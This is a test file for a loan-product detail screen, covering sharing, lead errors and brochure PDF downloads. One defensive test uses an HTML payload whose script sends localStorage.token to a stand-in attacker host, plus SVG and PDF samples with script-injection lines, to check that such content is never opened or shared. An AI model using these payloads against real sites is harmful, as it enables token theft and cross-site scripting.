// @vitest-environment jsdom
// The detail screen over the real engine in process; the device facilities are fakes where a test needs them.
import { act, cleanup, render, screen, waitFor } from '@testing-library/react';
import userEvent, { type UserEvent } from '@testing-library/user-event';
import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { inProcessTargetForFile } from '../../../test/support/app_fixture';
import { setBackend } from '../../backend';
import type { LocalBackend } from '../../backend/local/client';
import type { DocumentData } from '../../backend/types';
import { NavigatorHost, type RouteStack } from '../../navigation';
import { setPlatform, type Platform, type PlatformFile, type ShareContent } from '../../platform';
import { createWebPlatform } from '../../platform/web';
import { MessageBarHost, hideMessage } from '../../widgets/message_bar';
import { androidMajorVersion } from '../../utils/android_version';
import { NOT_A_PDF } from '../../services/brochure';
import { productDetailFromData } from '../../models/product_detail';
import { ProductDetailScreen } from './product_detail_screen';

describe('brochure rules', () => {
  // The version is the number that follows the first "Android": 'Android 9 Android 13' gives 9,
  // not 13. Text without such a number gives 0, which the brochure tests further down show is
  // treated like an old version that has to ask for the storage permission.
  it.each([
    ['Android 14', 14],
    ['Android 12; Pixel 6', 12],
    ['Linux x86_64', 0],
    ['Android', 0],
    ['Android 9 Android 13', 9],
  ])('Android version of %j is %i', (text, version) => {
    expect(androidMajorVersion(text)).toBe(version);
  });
});

/**
 * One target serves the whole file, while the variables below it are filled again for each test.
 * The stack is the exception in timing: it is assigned when show() renders the NavigatorHost, so
 * it cannot be used before that.
 */
const target = inProcessTargetForFile();
let agent: LocalBackend;
let uid: string;
let stack: RouteStack;
let user: UserEvent;

beforeAll(async () => {
  await target.admin.db.setDoc(target.admin.db.doc('categories', 'savings'), { partnerId: 'vantoro', key: 'savings', displayName: 'Savings', order: 3, requiresForm: false });
});

// A fresh agent, platform and user per test keep one test's fakes out of the next. The console
// spies only silence output, and restoreAllMocks removes them again in afterEach.
beforeEach(async () => {
  vi.spyOn(console, 'info').mockImplementation(() => {});
  vi.spyOn(console, 'warn').mockImplementation(() => {});
  vi.spyOn(console, 'debug').mockImplementation(() => {});
  // The outer parentheses are needed, because a statement that began with a brace would be parsed
  // as a block and not as a destructuring assignment. The uid taken here is the one userDoc()
  // writes to and the share event is filtered by.
  ({ backend: agent, uid } = await target.agent());
  setBackend(agent);
  // afterEach does not put the platform back, so this line is what replaces a fake that the
  // previous test installed.
  setPlatform(createWebPlatform());
  user = userEvent.setup();
});
afterEach(() => {
  // The message is hidden while its host is still mounted, hence act() around the update and the
  // place before cleanup(). Unmounting alone is not relied on to clear it, so a message from one
  // test cannot satisfy a waitFor in the next.
  act(() => hideMessage());
  cleanup();
  vi.restoreAllMocks();
});

const admin = () => target.admin.db;
/**
 * The given fields are spread last, so a test can override the default tenant, as the failed-lead
 * test does with 'othertenant'. The write goes through the admin database and not through the
 * agent's own backend.
 */
const userDoc = (fields: DocumentData) => admin().setDoc(admin().doc('users', uid), { partnerId: 'vantoro', ...fields });

/** A featured product's stored data, as the dashboard opens it. */
function show(data: DocumentData) {
  const product = productDetailFromData(typeof data.id === 'string' ? data.id : '', data);
  render(
    <>
      <NavigatorHost initial={<p>products</p>} browserHistory={false} stackRef={(s) => (stack = s)} />
      <MessageBarHost />
    </>,
  );
  act(() => void stack.push(<ProductDetailScreen product={product} />));
}

/**
 * A function, so that each call queries the document anew. It gives null while no message is
 * shown, which is why the callers use optional chaining inside waitFor.
 */
const message = () => document.querySelector('.message-bar');

describe('ProductDetailScreen', () => {
  // The first expectation runs before the category query has answered, when the flag is still null
  // and the button is shown by default. findByRole then waits for the seeded answer, false, which
  // changes the heading, removes the button and changes the caption in one render.
  it('a dashboard product without requiresForm first offers "Apply Now", then only sharing once its category says false', async () => {
    show({ id: 'zb', name: 'Zero Balance', category: 'savings', features: [] });
    expect(screen.getByRole('button', { name: 'Apply Now' })).toBeTruthy();
    await screen.findByRole('heading', { name: 'Share this Product' });
    expect(screen.queryByRole('button', { name: 'Apply Now' })).toBeNull();
    expect(screen.getByText('Share this product with your network')).toBeTruthy();
  });

  // The product has no features field at all, yet the card and its empty list are still rendered.
  // The lists are taken in document order, features first and eligibility second. The number 21
  // and the boolean true each become a line of text, which textContent joins to '21true'.
  it('a dashboard document shows "Key Features" with no lines when it has none, and any element as its text', () => {
    show({ id: 'p', name: 'Odd', category: 'gold_loan', eligibility: [21, true] });
    expect(screen.getByRole('heading', { name: 'Key Features' })).toBeTruthy();
    const lists = screen.getAllByRole('list');
    expect(lists[0].children).toHaveLength(0);
    expect(lists[1].textContent).toBe('21true');
  });

  it.each([
    ['shows the payout under "Your Payout", lines kept', '1.5 % of the disbursed amount\nPaid within 7 days', '1.5 % of the disbursed amount\nPaid within 7 days'],
    ['has no payout section without a description', '  ', null],
  ])('a product %s', (_case, stored, shown) => {
    show({ id: 'pl', name: 'Express Personal Loan', category: 'personal_loan', payoutDescription: stored });
    const section = screen.queryByRole('region', { name: 'Your Payout' });
    expect(section?.querySelector('.product-detail__payout')?.textContent ?? null).toBe(shown);
  });

  it('a failed static-product lead shows "Error: " with the reason and makes the button active again', async () => {
    // An account of another tenant: the backend refuses a lead written for "vantoro".
    await userDoc({ name: 'Asha', partnerId: 'othertenant' });
    show({ id: 'sm', name: 'Shakti Micro Loan', category: 'micro_loan' });
    // A static category skips the warning dialog, so this one click goes straight to the
    // submission. The rejection is caught before the contact dialog would be shown, and the
    // finally block ends the processing state, which turns the label back from "Processing..." to
    // "Apply Now".
    await user.click(screen.getByRole('button', { name: 'Apply Now' }));
    await waitFor(() => expect(message()?.textContent).toMatch(/^Error: Missing or insufficient permissions: partnerId must be your tenant/));
    expect(screen.queryByRole('dialog')).toBeNull();
    expect(screen.getByRole('button', { name: 'Apply Now' })).toBeTruthy();
  });

  // A null document means that nothing is written for the user, so the first row covers a missing
  // document and the second a document whose code is null. Both have to end in the same message
  // and before the share sheet is reached.
  it.each<[string, DocumentData | null, string]>([
    ['no user document', null, 'Please logout and login again to get your agent code'],
    ['an agent code of null', { agentCode: null }, 'Please logout and login again to get your agent code'],
  ])('sharing with %s is refused', async (_label, doc, text) => {
    if (doc) await userDoc(doc);
    const share = vi.fn(async () => true);
    setPlatform({ ...createWebPlatform(), shareSheet: { share } });
    show({ id: 'c1', name: 'Card', category: 'credit' });
    // A credit product has two buttons named "Share", one in the app bar and one beside "Apply
    // Now", and both call the same handler. The first is the one in the app bar, which does not
    // depend on the apply decision.
    await user.click(screen.getAllByRole('button', { name: 'Share' })[0]);
    await waitFor(() => expect(message()?.textContent).toBe(text));
    expect(share).not.toHaveBeenCalled();
  });

  it('sharing from the detail screen shares the map\'s texts and records the event with "" for a missing id', async () => {
    await userDoc({ agentCode: 'VT2025010' });
    const shared: ShareContent[] = [];
    // The comma expression records the content and then answers true, as a share sheet that
    // completed would.
    setPlatform({ ...createWebPlatform(), shareSheet: { share: async (c) => (shared.push(c), true) } });
    show({ name: 'Card', category: 'credit' });
    await user.click(screen.getAllByRole('button', { name: 'Share' })[0]);
    // The click does not wait for the sharing to finish, so the collection is read again until the
    // event appears. The filter by uid keeps events of other agents out of the comparison.
    await waitFor(async () => {
      const events = (await admin().getDocs(admin().collection('shareEvents'))).docs.map((d) => d.data()).filter((d) => d.userId === uid);
      expect(events).toMatchObject([{ productId: '', productName: 'Card', referralLink: 'https://vantoro.example/?ref=VT2025010&product=&partner=vantoro' }]);
    });
    // The product has no description, so the text has only line breaks between the name and the
    // link line.
    expect(shared[0].text).toMatch(/^🎯 Card\n\n\n\n👉 /);
  });
});

describe('brochure actions', () => {
  // The version, the granted flag and failDownload are what a test puts in; requested, savedAs and
  // opened are what the fake writes back. The test keeps the same object, so it can read the
  // records, or change an input, after the platform has been installed.
  interface FakeFiles {
    version: string;
    granted: boolean;
    requested: number;
    savedAs: string[];
    opened: PlatformFile[];
    failDownload?: Error;
  }

  // Starts from the web platform and replaces the facilities the brochure actions use, so
  // everything else keeps working in jsdom. The shared list is optional, because the download
  // tests do not look at it.
  function fakeAndroid(f: FakeFiles, shared: ShareContent[] = []): void {
    const web = createWebPlatform();
    setPlatform({
      ...web,
      kind: 'android',
      files: {
        osVersionText: async () => f.version,
        // Counts the request first and then gives the prepared answer, so a refused request is
        // counted as well.
        requestStoragePermission: async () => (f.requested++, f.granted),
        download: async (_url, onProgress) => {
          // Read on each call and not when the fake is built, which lets the retry test clear the
          // error between two attempts. The two reports below it stand for 50% and 100%.
          if (f.failDownload) throw f.failDownload;
          onProgress?.({ received: 4, total: 8 });
          onProgress?.({ received: 8, total: 8 });
          return new Blob(['%PDF-1.4\n'], { type: 'application/pdf' });
        },
        saveToDownloads: async (blob, name) => (f.savedAs.push(name), { name, blob, path: `/storage/emulated/0/Download/${name}` }),
      },
      links: { ...web.links, openFile: async (file) => (f.opened.push(file), true) },
      shareSheet: { share: async (c) => (shared.push(c), true) },
    } satisfies Platform);
  }

  // The name has a slash, an ampersand and spaces because saving and sharing build different file
  // names from it. Saving drops the slash and the ampersand and turns each space into an
  // underscore, giving 'AB__Co_brochure.pdf' with two underscores. Sharing replaces the spaces
  // alone, giving 'A/B_&_Co_brochure.pdf'.
  const brochureProduct = { id: 'c1', name: 'A/B & Co', category: 'credit', pdfUrl: 'https://cdn.example/c1.pdf' };

  // The fourth column is the number of permission requests expected. The Android 14 row has
  // granted set to false on purpose: the download still succeeds, which proves that the permission
  // was not consulted.
  it.each<[string, string, boolean, number, string]>([
    ['a version text without Android digits asks for the permission first', 'Linux armv8l', true, 1, 'PDF downloaded to: /storage/emulated/0/Download'],
    ['Android 12 with the permission refused stops', 'Android 12', false, 1, 'Storage permission required to download PDF'],
    ['Android 14 never asks', 'Android 14', false, 0, 'PDF downloaded to: /storage/emulated/0/Download'],
  ])('%s', async (_label, version, granted, requested, text) => {
    const f: FakeFiles = { version, granted, requested: 0, savedAs: [], opened: [] };
    fakeAndroid(f);
    show(brochureProduct);
    await user.click(screen.getByRole('button', { name: 'Download PDF' }));
    // Only the start is compared, because the text of the "OPEN" button is part of the message
    // bar's textContent after a successful download.
    await waitFor(() => expect(message()?.textContent?.startsWith(text)).toBe(true));
    expect(f.requested).toBe(requested);
    // The progress dialog cannot be dismissed by the user, so this checks that the code closed it,
    // on the refused path as well as on the successful one.
    expect(screen.queryByRole('dialog')).toBeNull();
    if (text.startsWith('PDF downloaded')) {
      expect(f.savedAs).toEqual(['AB__Co_brochure.pdf']);
      await user.click(screen.getByRole('button', { name: 'OPEN' }));
      expect(f.opened.map((x) => x.name)).toEqual(['AB__Co_brochure.pdf']);
    } else {
      expect(f.savedAs).toEqual([]);
    }
  });

  it('the web platform never asks for a storage permission', async () => {
    const web = createWebPlatform();
    // Answers false, so that asking by mistake would also stop the download and not merely be
    // counted.
    const request = vi.fn(async () => false);
    const saved: string[] = [];
    setPlatform({
      ...web,
      files: {
        ...web.files,
        requestStoragePermission: request,
        download: async () => new Blob(['%PDF-1.7\n']),
        saveToDownloads: async (blob, name) => (saved.push(name), { name, blob, path: `Downloads/${name}` }),
      },
    });
    show(brochureProduct);
    await user.click(screen.getByRole('button', { name: 'Download PDF' }));
    // The directory "Downloads" and the button label "OPEN" run together, since textContent puts
    // nothing between elements.
    await waitFor(() => expect(message()?.textContent).toBe('PDF downloaded to: DownloadsOPEN'));
    expect(request).not.toHaveBeenCalled();
    expect(saved).toEqual(['AB__Co_brochure.pdf']);
  });

  describe('on the web, over the browser\'s fetch', () => {
    // An HTML document with a script, used both under its true type and under a PDF type. A blob
    // address carries the origin of the page that made it, so such a document must not be turned
    // into one.
    const PAGE = '<!doctype html><script>fetch("https://evil.example/?t=" + localStorage.token)</script>';
    let opened: string[];
    let blobUrls: Blob[];
    let shared: ShareContent[];

    // Runs after the outer beforeEach and replaces the platform set there. Here the web platform's
    // own download, save and open code stays in place, and only the browser functions beneath it
    // and the share sheet are substituted.
    beforeEach(() => {
      opened = [];
      blobUrls = [];
      shared = [];
      vi.spyOn(window, 'open').mockImplementation((url) => (opened.push(String(url)), null));
      // jsdom has no blob addresses; every one the app makes is recorded.
      URL.createObjectURL = (blob: Blob) => (blobUrls.push(blob), `blob:${location.origin}/${blobUrls.length}`);
      // This and the line above are plain assignments, not spies, so restoreAllMocks does not undo
      // them.
      URL.revokeObjectURL = () => {};
      vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {});
      const web = createWebPlatform();
      setPlatform({ ...web, shareSheet: { share: async (c) => (shared.push(c), true) } });
    });
    // restoreAllMocks in the outer afterEach restores spies but not globals replaced by
    // stubGlobal, so fetch needs this separate step.
    afterEach(() => vi.unstubAllGlobals());

    // Bytes, so that a missing type stays missing.
    const serve = (body: string, type: string | null) =>
      vi.stubGlobal('fetch', async () => new Response(new TextEncoder().encode(body), { headers: type ? { 'content-type': type } : {} }));

    // The rows vary the declared type and the bytes separately. The second has the right type with
    // the wrong bytes and the third the right bytes with the wrong type, so neither check alone
    // would pass the whole table.
    it.each<[string, string, string | null]>([
      ['a page served as text/html', PAGE, 'text/html; charset=utf-8'],
      ['a page that claims to be a PDF', PAGE, 'application/pdf'],
      ['PDF bytes under an HTML type', '%PDF-1.4\n<script>alert(1)</script>', 'text/html'],
      ['an SVG image', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', 'image/svg+xml'],
    ])('%s is neither saved, opened nor shared, and says why', async (_label, body, type) => {
      serve(body, type);
      show(brochureProduct);
      await user.click(screen.getByRole('button', { name: 'Download PDF' }));
      await waitFor(() => expect(message()?.textContent).toBe(`Error downloading PDF: ${NOT_A_PDF}`));
      await user.click(screen.getByRole('button', { name: 'Share PDF' }));
      // The failed share carries a "Retry" action, whose label ends the text; the failed download
      // above has none. The wait also makes sure that the second message has replaced the first
      // before the records are compared.
      await waitFor(() => expect(message()?.textContent).toBe(`Error sharing PDF: ${NOT_A_PDF}Retry`));
      // Compared as one object, so a failure shows at once which of the three ways out was used.
      expect({ opened, blobUrls, shared }).toEqual({ opened: [], blobUrls: [], shared: [] });
      expect(screen.queryByRole('dialog')).toBeNull();
    });

    it.each<[string, string | null]>([
      ['application/pdf', 'application/pdf'],
      ['no type at all', null],
    ])('a PDF (%s) is saved as a download, and OPEN shows it from its own address, never from a blob address', async (_label, type) => {
      serve('%PDF-1.4\n%âãÏÓ\n', type);
      show(brochureProduct);
      await user.click(screen.getByRole('button', { name: 'Download PDF' }));
      await waitFor(() => expect(message()?.textContent).toBe('PDF downloaded to: DownloadsOPEN'));
      // One blob address is made, for the save, and its type is application/pdf even when the
      // response named no type.
      expect(blobUrls.map((b) => b.type)).toEqual(['application/pdf']);
      await user.click(screen.getByRole('button', { name: 'OPEN' }));
      expect(opened).toEqual([brochureProduct.pdfUrl]);
      // The noopener and noreferrer features keep the new tab from getting a reference to the
      // app's window or its address as referrer.
      expect(window.open).toHaveBeenCalledWith(brochureProduct.pdfUrl, '_blank', 'noopener,noreferrer');
    });
  });

  it('sharing the brochure hands the file to the share sheet; a failed download offers "Retry", which tries again', async () => {
    const shared: ShareContent[] = [];
    const f: FakeFiles = { version: 'Android 14', granted: true, requested: 0, savedAs: [], opened: [], failDownload: new Error('Download failed with status 404') };
    fakeAndroid(f, shared);
    show(brochureProduct);
    await user.click(screen.getByRole('button', { name: 'Share PDF' }));
    await waitFor(() => expect(message()?.textContent).toBe('Error sharing PDF: Download failed with status 404Retry'));
    expect(shared).toEqual([]);

    // Clearing the error on the shared object makes the second attempt succeed. "Retry" calls the
    // same handler again, so a fresh download and a fresh progress dialog are covered too.
    f.failDownload = undefined;
    await user.click(screen.getByRole('button', { name: 'Retry' }));
    await waitFor(() => expect(shared).toHaveLength(1));
    expect(shared[0]).toMatchObject({
      subject: 'A/B & Co - Product Brochure',
      text: '📄 A/B & Co - Product Brochure\n\nCheck out the complete details in this brochure!',
    });
    expect(shared[0].files?.map((x) => x.name)).toEqual(['A/B_&_Co_brochure.pdf']);
    expect(screen.queryByRole('dialog')).toBeNull();
  });
});
